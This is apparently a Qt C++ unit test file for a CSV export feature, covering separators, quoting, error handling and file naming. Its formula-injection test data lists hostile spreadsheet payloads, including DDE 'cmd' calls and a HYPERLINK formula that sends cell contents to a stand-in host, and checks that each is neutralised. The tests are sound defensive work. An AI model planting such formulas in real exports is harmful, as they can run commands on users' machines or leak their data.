#include "list/csvexport.h"
#include "pythoncsv.h"

#include <QDate>
#include <QFile>
#include <QHeaderView>
#include <QSortFilterProxyModel>
#include <QStandardItemModel>
#include <QStandardPaths>
#include <QTableView>
#include <QTemporaryDir>
#include <QTest>

namespace {

// Stores the value with its own type, so that dates and numbers reach the exporter as such and not
// as texts already formatted. The model that the item is added to takes ownership of it.
QStandardItem *item(const QVariant &value)
{
    auto *cell = new QStandardItem;
    cell->setData(value, Qt::DisplayRole);
    return cell;
}

} // namespace

class TestCsvExport : public QObject
{
    Q_OBJECT
private slots:
    void proposedFileNameIsSafe_data();
    void proposedFileNameIsSafe();
    void defaultSeparatorFollowsTheDecimalPoint_data();
    void defaultSeparatorFollowsTheDecimalPoint();
    void writesTheListAsShown_data();
    void writesTheListAsShown();
    void formulasAreWrittenAsText_data();
    void formulasAreWrittenAsText();
    void reportsWhatItCannotWrite();
};

void TestCsvExport::defaultSeparatorFollowsTheDecimalPoint_data()
{
    QTest::addColumn<QLocale>("locale");
    QTest::addColumn<QChar>("separator");

    // Locales that write 1,5 get a semicolon, as a comma would clash with their decimals; those
    // that write 1.5 get a comma.
    QTest::newRow("French") << QLocale(QLocale::French, QLocale::France) << QChar(';');
    QTest::newRow("Canadian French") << QLocale(QLocale::French, QLocale::Canada) << QChar(';');
    QTest::newRow("German: a decimal comma too") << QLocale(QLocale::German, QLocale::Germany) << QChar(';');
    QTest::newRow("English") << QLocale(QLocale::English, QLocale::UnitedStates) << QChar(',');
    QTest::newRow("C") << QLocale::c() << QChar(',');
}

void TestCsvExport::defaultSeparatorFollowsTheDecimalPoint()
{
    QFETCH(QLocale, locale);
    QFETCH(QChar, separator);
    QCOMPARE(CsvExport::defaultSeparator(locale), separator);
}

void TestCsvExport::writesTheListAsShown_data()
{
    QTest::addColumn<QChar>("separator");
    QTest::newRow("semicolon") << QChar(';');
    QTest::newRow("comma") << QChar(',');
    // Each of the three separators also occurs inside a value or a header of the list below, so
    // each run needs quoting.
    QTest::newRow("tab") << QChar('\t');
}

void TestCsvExport::writesTheListAsShown()
{
    QFETCH(QChar, separator);
    if (QStandardPaths::findExecutable("python3").isEmpty())
        QSKIP("python3 is needed to read the file back");

    QStandardItemModel source;
    source.setHorizontalHeaderLabels({"Nom", "Centre", "Date d'inclusion", "Score (/20; max, min)", "Note"});
    source.appendRow(
        {item("Dupont; \"Jean\""), item("A"), item(QDate(2024, 2, 29)), item(12.5), item("suivi, régulier")});
    source.appendRow({item("Élodie\tÑ"), item("B"), item(QDate(2023, 1, 5)), item(3), item(QVariant())});
    source.appendRow({item("exclue"), item("Z"), item(QDate(2020, 1, 1)), item(100), item("filtrée")});
    source.appendRow({item("ligne 1\nligne 2"), item("A"), item(QVariant()), item(-1), item("a\rb")});
    source.appendRow({item("  espaces  "), item("B"), item(QDate(2022, 12, 31)), item(0), item("\"\"")});

    QSortFilterProxyModel proxy;
    proxy.setSourceModel(&source);
    proxy.setFilterKeyColumn(1);
    proxy.setFilterRegularExpression("^[AB]$");
    proxy.sort(3, Qt::DescendingOrder);

    QTableView view;
    view.setModel(&proxy);
    view.setColumnHidden(1, true);
    view.horizontalHeader()->moveSection(4, 0);

    QTemporaryDir dir;
    QVERIFY(dir.isValid());
    const QString path = dir.filePath("liste.csv");
    CsvExport exporter(&view);
    exporter.setSeparator(separator);
    QVERIFY2(exporter.write(path), qPrintable(exporter.errorString()));
    QCOMPARE(exporter.errorString(), QString());
    QCOMPARE(exporter.rowsWritten(), 4);

    const QList<QStringList> expected = {
        {"Note", "Nom", "Date d'inclusion", "Score (/20; max, min)"},
        {"suivi, régulier", "Dupont; \"Jean\"", "2024-02-29", "12.5"},
        {"", "Élodie\tÑ", "2023-01-05", "3"},
        {"\"\"", "  espaces  ", "2022-12-31", "0"},
        {"a\rb", "ligne 1\nligne 2", "", "-1"},
    };
    QList<QStringList> rows;
    QString error;
    QVERIFY2(readCsvWithPython(path, separator, &rows, &error), qPrintable(error));
    QCOMPARE(rows, expected);

    QFile file(path);
    QVERIFY(file.open(QIODevice::ReadOnly));
    const QByteArray bytes = file.readAll();
    QVERIFY(bytes.startsWith("\xEF\xBB\xBF"));
    QVERIFY(bytes.endsWith("\r\n"));
    // Every line ends with CRLF; the lone CR and LF inside values stay as typed.
    QCOMPARE(bytes.count("\r\n"), qsizetype(expected.size()));
}

void TestCsvExport::formulasAreWrittenAsText_data()
{
    QTest::addColumn<QVariant>("value");
    QTest::addColumn<QString>("expected"); // the cell as a spreadsheet reads it from the file

    QTest::newRow("= with quotes and separators")
        << QVariant("=HYPERLINK(\"http://x\"&A1,\"click\")") << "'=HYPERLINK(\"http://x\"&A1,\"click\")";
    QTest::newRow("= with the field separator") << QVariant("=SUM(A1;A2)") << "'=SUM(A1;A2)";
    QTest::newRow("+") << QVariant("+cmd|' /C calc'!A0") << "'+cmd|' /C calc'!A0";
    QTest::newRow("-") << QVariant("-2+3+cmd|' /C calc'!A0") << "'-2+3+cmd|' /C calc'!A0";
    QTest::newRow("@") << QVariant("@SUM(1+1)") << "'@SUM(1+1)";
    QTest::newRow("tab") << QVariant("\t=1+1") << "'\t=1+1";
    QTest::newRow("CR") << QVariant("\r=1+1") << "'\r=1+1";
    // Full-width and small forms, which spreadsheets read as the ASCII ones.
    const auto text = [](const char *utf8) { return QString::fromUtf8(utf8); };
    QTest::newRow("full-width =") << QVariant(text("\uFF1DHYPERLINK(\"http://x\")"))
                                  << text("'\uFF1DHYPERLINK(\"http://x\")");
    QTest::newRow("full-width +") << QVariant(text("\uFF0Bcmd|' /C calc'!A0")) << text("'\uFF0Bcmd|' /C calc'!A0");
    QTest::newRow("full-width -") << QVariant(text("\uFF0D2+3")) << text("'\uFF0D2+3");
    QTest::newRow("full-width @") << QVariant(text("\uFF20SUM(1+1)")) << text("'\uFF20SUM(1+1)");
    QTest::newRow("small =") << QVariant(text("\uFE661+1")) << text("'\uFE661+1");
    // Not the ASCII sign of a number as Cardine writes one.
    QTest::newRow("a full-width minus before digits") << QVariant(text("\uFF0D5")) << text("'\uFF0D5");
    QTest::newRow("full-width = further on") << QVariant(text("a\uFF1Db")) << text("a\uFF1Db");
    QTest::newRow("a dash alone") << QVariant("-") << "'-";
    QTest::newRow("a text after a number") << QVariant("-5 mg") << "'-5 mg";
    QTest::newRow("an already quoted formula") << QVariant("'=1+1") << "'=1+1";
    QTest::newRow("= further on") << QVariant("a=b") << "a=b";
    QTest::newRow("a space first") << QVariant(" =1") << " =1";

    QTest::newRow("a negative integer") << QVariant(-5) << "-5";
    QTest::newRow("a negative decimal") << QVariant(-1.5) << "-1.5";
    QTest::newRow("a large negative number") << QVariant(-1e20) << "-1e+20";
    // As a list shows its numbers, and as one may be typed in a text field.
    QTest::newRow("a negative number as text") << QVariant("-5") << "-5";
    QTest::newRow("a negative decimal as text") << QVariant("-1.5") << "-1.5";
    QTest::newRow("a decimal comma as text") << QVariant("-1,5") << "-1,5";
    QTest::newRow("a signed phone number as text") << QVariant("+33612345678") << "+33612345678";
}

void TestCsvExport::formulasAreWrittenAsText()
{
    QFETCH(QVariant, value);
    QFETCH(QString, expected);
    if (QStandardPaths::findExecutable("python3").isEmpty())
        QSKIP("python3 is needed to read the file back");

    QStandardItemModel model;
    model.setHorizontalHeaderLabels({"Valeur", "Suivante"});
    model.appendRow({item(value), item("fin")});

    QTemporaryDir dir;
    QVERIFY(dir.isValid());
    const QString path = dir.filePath("liste.csv");
    CsvExport exporter(&model);
    exporter.setSeparator(';');
    QVERIFY2(exporter.write(path), qPrintable(exporter.errorString()));

    QList<QStringList> rows;
    QString error;
    QVERIFY2(readCsvWithPython(path, ';', &rows, &error), qPrintable(error));
    QCOMPARE(rows, (QList<QStringList>{{"Valeur", "Suivante"}, {expected, "fin"}}));
}

void TestCsvExport::reportsWhatItCannotWrite()
{
    QStandardItemModel model(1, 1);
    model.setItem(0, 0, new QStandardItem("x"));
    QTemporaryDir dir;
    QVERIFY(dir.isValid());

    CsvExport exporter(&model);
    // The folder "absent" is never made, so the file cannot be opened.
    const QString missing = dir.filePath("absent/liste.csv");
    QVERIFY(!exporter.write(missing));
    QVERIFY2(exporter.errorString().contains("liste.csv"), qPrintable(exporter.errorString()));

    // A separator that cannot be told from quoting leaves an existing file alone.
    const QString path = dir.filePath("liste.csv");
    QFile before(path);
    QVERIFY(before.open(QIODevice::WriteOnly));
    before.write("ancien");
    // Closing flushes the text to disk before the exporter looks at the same path.
    before.close();
    exporter.setSeparator('"');
    QVERIFY(!exporter.write(path));
    QVERIFY(!exporter.errorString().isEmpty());
    QFile after(path);
    QVERIFY(after.open(QIODevice::ReadOnly));
    QCOMPARE(after.readAll(), QByteArray("ancien"));

    // The same exporter must work again after two failures, and its old error text must be gone.
    exporter.setSeparator(',');
    QVERIFY2(exporter.write(path), qPrintable(exporter.errorString()));
    QVERIFY(exporter.errorString().isEmpty());
}

void TestCsvExport::proposedFileNameIsSafe_data()
{
    QTest::addColumn<QStringList>("words");
    QTest::addColumn<QString>("name");
    QTest::newRow("a list") << QStringList{"protocols"} << "protocols.csv";
    QTest::newRow("a record's history") << QStringList{"historique", "centre", "C-01 (ORVELIA)"}
                                        << "historique-centre-C-01-(ORVELIA).csv";
    QTest::newRow("characters no disk takes") << QStringList{"a/b\\c:d*e?f\"g<h>i|j"} << "a-b-c-d-e-f-g-h-i-j.csv";
    QTest::newRow("nothing") << QStringList{" "} << "export.csv";
}

void TestCsvExport::proposedFileNameIsSafe()
{
    QFETCH(QStringList, words);
    QFETCH(QString, name);
    QCOMPARE(CsvExport::proposedFileName(words), name);
}

// A full QApplication is needed, because the test makes a QTableView.
QTEST_MAIN(TestCsvExport)
#include "tst_csvexport.moc"
